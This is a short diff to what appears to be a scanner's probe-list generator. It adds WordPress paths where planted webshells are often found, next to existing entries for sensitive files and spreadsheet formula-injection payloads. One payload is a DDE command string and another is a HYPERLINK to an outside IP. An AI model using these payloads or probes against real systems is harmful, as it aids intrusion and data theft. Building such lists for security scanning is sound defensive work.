@@ -1533,6 +1533,10 @@ for i, p in enumerate(["=cmd|' /C calc'!A0", "+HYPERLINK(\"http://203.0.113.9/x\
 for path in ["/shop/anadir_old.jsp", "/app/view.php.", "/Default.aspx.cs", "/shop/Login.jsp.java", "/.gitignore",
              "/configuration.php", "/h2-console/", "/blog/.hgignore"]:
     add("sensitive-file", path)
+# Webshells looked for where a WordPress site keeps no scripts of its own.
+for path in ["/wp-includes/fonts/iq.php", "/wp-includes/css/themes.php", "/wp-content/uploads/2023/11/cache.php",
+             "/wp-content/about.php", "/wp-admin/images/admin.php", "/blog/wp-includes/Text/Diff/index.php"]:
+    add("webshell", path)
 
 # dedupe, keep order
 seen = set()
